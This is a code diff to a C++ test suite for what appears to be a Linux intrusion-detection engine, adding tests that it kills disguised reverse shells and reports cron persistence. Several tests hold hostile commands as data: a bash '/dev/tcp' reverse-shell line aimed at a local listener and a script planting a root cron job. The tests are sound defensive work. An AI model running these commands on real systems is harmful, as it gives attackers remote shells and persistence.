@@ -26,6 +26,7 @@
 
 #include <arpa/inet.h>
 #include <csignal>
+#include <fcntl.h>
 #include <grp.h>
 #include <netinet/in.h>
 #include <sys/socket.h>
@@ -107,6 +108,8 @@ protected:
         qDeleteAll(m_spawned);
         for (const QString& f : m_removeAfter)
             QFile::remove(f);
+        for (pid_t pid : m_detached)
+            ::kill(pid, SIGKILL);
         if (m_engine) {
             if (m_engine->state() != QProcess::NotRunning) {
                 m_engine->terminate();
@@ -187,12 +190,15 @@ protected:
     // A process of the test in a process group of its own, killed with its
     // children at the end.
     QProcess* spawn(const QString& program, const QStringList& args,
-                    const QProcessEnvironment& env = QProcessEnvironment::systemEnvironment())
+                    const QProcessEnvironment& env = QProcessEnvironment::systemEnvironment(), bool sessionLeader = false)
     {
         auto* p = new QProcess;
         m_spawned << p;
         p->setProcessEnvironment(env);
-        p->setChildProcessModifier([] { ::setpgid(0, 0); });
+        if (sessionLeader)
+            p->setChildProcessModifier([] { ::setsid(); });
+        else
+            p->setChildProcessModifier([] { ::setpgid(0, 0); });
         p->start(program, args);
         EXPECT_TRUE(p->waitForStarted(5000)) << program.toStdString();
         return p;
@@ -213,6 +219,7 @@ protected:
     std::unique_ptr<QProcess> m_engine;
     QList<QProcess*> m_spawned;
     QStringList m_removeAfter;
+    QList<pid_t> m_detached; // engines that went to the background, ended at the end
 };
 
 class ProcSourceScenario : public EngineScenario, public ::testing::WithParamInterface<const char*> {};
@@ -475,34 +482,6 @@ TEST_F(EngineScenario, CommandLine)
     }
 }
 
-TEST_F(EngineScenario, RootEngineGivesItsFilesToTheUser)
-{
-    if (::geteuid() != 0)
-        GTEST_SKIP() << "needs root";
-    constexpr uid_t nobody = 65534;
-    // The folder of the user, as pkexec starts it: environment cleared,
-    // PKEXEC_UID set.
-    const QString folder = m_data.filePath(QStringLiteral("home/.local/share/Tarnwick"));
-    ASSERT_EQ(::chown(QFile::encodeName(m_data.path()).constData(), nobody, nobody), 0);
-    QProcessEnvironment env;
-    env.insert(QStringLiteral("PKEXEC_UID"), QString::number(nobody));
-    env.insert(QStringLiteral("PATH"), QStringLiteral("/usr/sbin:/usr/bin:/sbin:/bin"));
-    m_engine = std::make_unique<QProcess>();
-    m_engine->setProcessEnvironment(env);
-    m_engine->start(engineBin(), {QStringLiteral("run"), QStringLiteral("--data-dir"), folder, QStringLiteral("--stats-ms"), QStringLiteral("100")});
-    ASSERT_TRUE(m_engine->waitForStarted(5000));
-    const QString stats = folder + QStringLiteral("/Tarnwick.stats.json");
-    ASSERT_TRUE(waitUntil([&] { return QFile::exists(stats) && QFile::exists(folder + QStringLiteral("/Tarnwick.conns.json")); }));
-    for (const QString& f : {folder, folder + QStringLiteral("/Tarnwick.log.jsonl"), stats,
-                             folder + QStringLiteral("/Tarnwick.conns.json"), folder + QStringLiteral("/Tarnwick.engine.lock"),
-                             m_data.filePath(QStringLiteral("home/.local"))}) {
-        struct stat st{};
-        ASSERT_EQ(::lstat(QFile::encodeName(f).constData(), &st), 0) << f.toStdString();
-        EXPECT_EQ(st.st_uid, nobody) << f.toStdString();
-        EXPECT_EQ(st.st_mode & 022, 0u) << f.toStdString();
-    }
-}
-
 TEST_F(EngineScenario, UnprivilegedEnginePollsAndSaysSo)
 {
     if (::geteuid() != 0)
@@ -546,12 +525,15 @@ TEST_F(EngineScenario, CriticalFindingsReachThePhoneRateLimited)
         pids << spawn(path, {QStringLiteral("20")})->processId();
         waitForTitle(QStringLiteral("Program run from shared memory"), pids.back());
     }
-    ASSERT_TRUE(waitUntil([&] { return server.requests().size() >= 2; }));
-    QThread::msleep(300);
-    QCoreApplication::processEvents();
-    EXPECT_EQ(server.requests().size(), 2) << "the third critical finding is held back";
-    ASSERT_TRUE(waitUntil([&] { return server.requests().size() >= 3; }));
+    // The summary goes out once the window has room again, seconds after
+    // the third finding: had that finding been pushed on its own, its
+    // request would be in by then, before the summary.
+    ASSERT_TRUE(waitUntil([&] {
+        const auto& r = server.requests();
+        return !r.isEmpty() && r.back().header("Title").startsWith("Tarnwick: 1 more");
+    }));
     const auto& reqs = server.requests();
+    ASSERT_EQ(reqs.size(), 3) << "two findings pushed, the third held back and summarised";
     for (int i = 0; i < 2; ++i) {
         EXPECT_EQ(reqs[i].requestLine, QByteArray("POST /" + topic.toUtf8() + " HTTP/1.1"));
         EXPECT_EQ(reqs[i].header("Title"), QByteArray("Tarnwick: Program run from shared memory"));
@@ -563,6 +545,246 @@ TEST_F(EngineScenario, CriticalFindingsReachThePhoneRateLimited)
     QFile log(logFile());
     ASSERT_TRUE(log.open(QIODevice::ReadOnly));
     EXPECT_FALSE(log.readAll().contains(topic.toUtf8())) << "the topic is never logged";
+}
+
+// Reverse shells in disguise: a renamed copy of bash, a real bash posing as
+// a login shell (a session leader whose argv[0] is "-bash"), and a copy
+// named like the panel. Names grant nothing: each is critical and killed.
+struct DisguiseCase {
+    const char* name;
+    const char* copyAs;  // a copy of bash under this name, or null for /bin/bash itself
+    const char* argv0;
+    bool sessionLeader;
+};
+
+const DisguiseCase kDisguises[] = {
+    {"RenamedCopyOfBash", "updater", "updater", false},
+    {"FakeLoginShell", nullptr, "-bash", true},
+    {"ProcessNamedTarnwick", "tarnwick", "tarnwick", false},
+};
+
+class DisguisedReverseShell : public EngineScenario, public ::testing::WithParamInterface<DisguiseCase> {};
+
+TEST_P(DisguisedReverseShell, IsCriticalAndKilled)
+{
+    const DisguiseCase& c = GetParam();
+    GuardConfig cfg;
+    cfg.autoResponseEnabled = true; // at critical
+    cfg.autoKillOnCritical = true;
+    writeConfig(cfg);
+    startEngine();
+
+    QString program = QStringLiteral("/bin/bash");
+    if (c.copyAs) {
+        program = m_bins.filePath(QLatin1String(c.copyAs));
+        copyProgram(QStringLiteral("/bin/bash"), program);
+    }
+    Listener listener;
+    ASSERT_TRUE(listener.ok());
+    const QString line = QStringLiteral("exec -a %1 %2 -i >& /dev/tcp/127.0.0.1/%3 0>&1")
+                             .arg(QLatin1String(c.argv0), program)
+                             .arg(listener.port());
+    QProcess* shell = spawn(QStringLiteral("/bin/bash"), {QStringLiteral("-c"), line},
+                            QProcessEnvironment::systemEnvironment(), c.sessionLeader);
+    const qint64 pid = shell->processId();
+
+    const Alert a = waitForTitle(QStringLiteral("Reverse shell"), pid);
+    EXPECT_EQ(a.severity, Severity::critical) << a.detail.toStdString();
+    EXPECT_TRUE(hasLine(a, QStringLiteral("Action: Killed process %1 (%2)").arg(pid).arg(QFileInfo(program).fileName())))
+        << a.detail.toStdString();
+    EXPECT_TRUE(shell->state() == QProcess::NotRunning || shell->waitForFinished(5000));
+    EXPECT_EQ(shell->exitStatus(), QProcess::CrashExit);
+}
+
+INSTANTIATE_TEST_SUITE_P(Disguises, DisguisedReverseShell, ::testing::ValuesIn(kDisguises),
+                         [](const auto& info) { return std::string(info.param.name); });
+
+TEST_F(EngineScenario, ProgramNamedDpkgWritingACronEntryIsReported)
+{
+    // The interpreter itself, not a wrapper script found first on PATH.
+    const QString python = QFileInfo(QStringLiteral("/usr/bin/python3")).canonicalFilePath();
+    if (python.isEmpty())
+        GTEST_SKIP() << "python3 is not installed";
+    QTemporaryDir root;
+    ASSERT_TRUE(root.isValid());
+    ASSERT_TRUE(QDir().mkpath(root.filePath(QStringLiteral("etc/cron.d"))));
+    ASSERT_TRUE(QDir().mkpath(root.filePath(QStringLiteral("var/lib/dpkg"))));
+    startEngine({QStringLiteral("--root-prefix"), root.path()});
+    waitFor([](const Alert& a) { return a.title == QStringLiteral("Sentinels ready"); });
+
+    // Named dpkg, and even holding dpkg's lock in the test root: still not
+    // the package manager, whose executable it is not.
+    const QString fake = m_bins.filePath(QStringLiteral("dpkg"));
+    copyProgram(python, fake);
+    const QString entry = root.filePath(QStringLiteral("etc/cron.d/fake-dpkg"));
+    const QString script = QStringLiteral(
+        "import fcntl, sys, time\n"
+        "lock = open(sys.argv[1] + '/var/lib/dpkg/lock-frontend', 'w')\n"
+        "fcntl.lockf(lock, fcntl.LOCK_EX)\n"
+        "open(sys.argv[1] + '/etc/cron.d/fake-dpkg', 'w').write('* * * * * root /tmp/.x\\n')\n"
+        "time.sleep(30)\n");
+    spawn(fake, {QStringLiteral("-c"), script, root.path()});
+
+    const Alert a = waitFor([&](const Alert& x) {
+        return x.title == QStringLiteral("Cron job added") && x.detail.contains(QStringLiteral("Location: ") + entry);
+    });
+    EXPECT_EQ(a.source, Source::persistence);
+    EXPECT_EQ(a.severity, Severity::high);
+}
+
+TEST_F(EngineScenario, PhoneTopicIsOnNoCommandLineDuringAPush)
+{
+    if (QStandardPaths::findExecutable(QStringLiteral("curl")).isEmpty())
+        GTEST_SKIP() << "curl is not installed";
+    // The server takes the request and never answers, so curl is still
+    // running when every command line on the machine is read.
+    test::LoopbackHttpServer server;
+    ASSERT_TRUE(server.isListening());
+    server.setSilent(true);
+    const QString topic = QStringLiteral("tw-cmdline-topic-%1").arg(::getpid());
+    GuardConfig c;
+    c.ntfyServer = server.baseUrl();
+    c.ntfyTopic = topic;
+    writeConfig(c);
+    startEngine();
+
+    const QString path = QStringLiteral("/dev/shm/tarnwick-topic-%1").arg(::getpid());
+    copyProgram(QStringLiteral("/bin/sleep"), path);
+    spawn(path, {QStringLiteral("20")});
+    ASSERT_TRUE(waitUntil([&] { return !server.requests().isEmpty(); }));
+    EXPECT_EQ(server.requests().front().requestLine, QByteArray("POST /" + topic.toUtf8() + " HTTP/1.1"));
+
+    int curls = 0;
+    for (const QString& entry : QDir(QStringLiteral("/proc")).entryList(QDir::Dirs)) {
+        bool isPid = false;
+        entry.toLongLong(&isPid);
+        if (!isPid)
+            continue;
+        QFile f(QStringLiteral("/proc/%1/cmdline").arg(entry));
+        if (!f.open(QIODevice::ReadOnly))
+            continue;
+        const QByteArray cmd = f.readAll();
+        EXPECT_FALSE(cmd.contains(topic.toUtf8())) << "pid " << entry.toStdString() << ": " << QByteArray(cmd).replace('\0', ' ').constData();
+        QFile stat(QStringLiteral("/proc/%1/stat").arg(entry));
+        if (stat.open(QIODevice::ReadOnly)) {
+            const QByteArray st = stat.readAll();
+            const QList<QByteArray> fields = st.mid(st.lastIndexOf(')') + 2).split(' ');
+            if (fields.value(1).toLongLong() == m_engine->processId() && cmd.contains("--config"))
+                ++curls;
+        }
+    }
+    EXPECT_EQ(curls, 1) << "the push client was running while the command lines were read";
+}
+
+TEST_F(EngineScenario, UnderPkexecOnlyRunAndDetachAreTakenAndNothingIsTouched)
+{
+    // As root the measured fault gave a root-owned folder to the user; the
+    // same refusal holds for any caller.
+    const QString folder = m_data.filePath(QStringLiteral("root-owned"));
+    ASSERT_TRUE(QDir().mkpath(folder));
+    ASSERT_EQ(::chmod(QFile::encodeName(folder).constData(), 0775), 0);
+    struct stat before{};
+    ASSERT_EQ(::stat(QFile::encodeName(folder).constData(), &before), 0);
+
+    QProcessEnvironment env;
+    env.insert(QStringLiteral("PKEXEC_UID"), QStringLiteral("65534"));
+    env.insert(QStringLiteral("PATH"), QStringLiteral("/usr/sbin:/usr/bin:/sbin:/bin"));
+    const QStringList refused[] = {
+        {QStringLiteral("run"), QStringLiteral("--data-dir"), folder},
+        {QStringLiteral("run"), QStringLiteral("--detach"), QStringLiteral("--data-dir"), folder},
+        {QStringLiteral("run"), QStringLiteral("--root-prefix"), folder},
+        {QStringLiteral("run"), QStringLiteral("--only-descendants-of"), QStringLiteral("1")},
+        {QStringLiteral("--help")},
+    };
+    for (const QStringList& args : refused) {
+        QProcess p;
+        p.setProcessEnvironment(env);
+        p.start(engineBin(), args);
+        ASSERT_TRUE(p.waitForFinished(10000));
+        EXPECT_EQ(p.exitCode(), 2) << args.join(' ').toStdString();
+        const QByteArray err = p.readAllStandardError();
+        EXPECT_TRUE(err.contains("accepts only \"run\" and \"--detach\"")) << err.constData();
+        EXPECT_EQ(err.count('\n'), 1) << "one line: " << err.constData();
+    }
+    struct stat after{};
+    ASSERT_EQ(::stat(QFile::encodeName(folder).constData(), &after), 0);
+    EXPECT_EQ(after.st_uid, before.st_uid);
+    EXPECT_EQ(after.st_gid, before.st_gid);
+    EXPECT_EQ(after.st_mode, before.st_mode);
+    EXPECT_TRUE(QDir(folder).isEmpty(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot));
+}
+
+pid_t pidInLockFile(const QString& folder)
+{
+    QFile f(folder + QStringLiteral("/Tarnwick.engine.lock"));
+    if (!f.open(QIODevice::ReadOnly))
+        return 0;
+    const QByteArray text = f.readAll();
+    return text.endsWith('\n') ? pid_t(text.trimmed().toLongLong()) : 0;
+}
+
+bool lockHeld(const QString& folder)
+{
+    const int fd = ::open(QFile::encodeName(folder + QStringLiteral("/Tarnwick.engine.lock")).constData(), O_RDONLY | O_CLOEXEC);
+    if (fd < 0)
+        return false;
+    struct flock fl{};
+    fl.l_type = F_WRLCK;
+    fl.l_whence = SEEK_SET;
+    const bool held = ::fcntl(fd, F_OFD_GETLK, &fl) == 0 && fl.l_type != F_UNLCK;
+    ::close(fd);
+    return held;
+}
+
+TEST_F(EngineScenario, DetachedEngineRunsInTheBackgroundUnderTheLockWithItsPid)
+{
+    const QStringList args{QStringLiteral("run"), QStringLiteral("--detach"), QStringLiteral("--data-dir"), dataDir(),
+                           QStringLiteral("--only-descendants-of"), QString::number(::getpid())};
+    QProcess starter;
+    starter.start(engineBin(), args);
+    ASSERT_TRUE(starter.waitForFinished(10000));
+    EXPECT_EQ(starter.exitCode(), 0) << starter.readAllStandardError().constData();
+    // The parent said yes only once the folder was locked and the pid in.
+    const pid_t pid = pidInLockFile(dataDir());
+    ASSERT_GT(pid, 0);
+    m_detached << pid;
+    EXPECT_NE(qint64(pid), starter.processId()) << "the engine runs on in a process of its own";
+    EXPECT_TRUE(lockHeld(dataDir()));
+    struct stat exe{};
+    struct stat bin{};
+    ASSERT_EQ(::stat(QStringLiteral("/proc/%1/exe").arg(pid).toLocal8Bit().constData(), &exe), 0);
+    ASSERT_EQ(::stat(engineBin().toLocal8Bit().constData(), &bin), 0);
+    EXPECT_TRUE(exe.st_dev == bin.st_dev && exe.st_ino == bin.st_ino);
+    const Alert started = waitFor([](const Alert& a) { return a.title == QStringLiteral("Engine started"); });
+    EXPECT_EQ(started.pid, qint64(pid));
+
+    // A second start on the folder: refused at once, one line saying why.
+    QProcess second;
+    second.start(engineBin(), args);
+    ASSERT_TRUE(second.waitForFinished(10000));
+    EXPECT_EQ(second.exitCode(), 1);
+    const QByteArray err = second.readAllStandardError();
+    EXPECT_TRUE(err.contains("another engine already runs on") && err.contains(QByteArray::number(pid))) << err.constData();
+    EXPECT_EQ(err.count('\n'), 1) << err.constData();
+
+    ASSERT_EQ(::kill(pid, SIGTERM), 0);
+    waitFor([](const Alert& a) { return a.title == QStringLiteral("Engine stopped"); });
+    EXPECT_TRUE(waitUntil([&] { return !lockHeld(dataDir()); })) << "the lock goes with the engine";
+}
+
+TEST_F(EngineScenario, DetachFailsWithItsReasonWhenTheFolderIsUnusable)
+{
+    const QString notAFolder = m_data.filePath(QStringLiteral("a-file"));
+    QFile f(notAFolder);
+    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+    f.close();
+    QProcess p;
+    p.start(engineBin(), {QStringLiteral("run"), QStringLiteral("--detach"), QStringLiteral("--data-dir"), notAFolder});
+    ASSERT_TRUE(p.waitForFinished(10000));
+    EXPECT_EQ(p.exitCode(), 1);
+    const QByteArray err = p.readAllStandardError();
+    EXPECT_TRUE(err.startsWith("Tarnwick_engine: cannot use the data folder")) << err.constData();
+    EXPECT_EQ(err.count('\n'), 1) << err.constData();
 }
 
 } // namespace
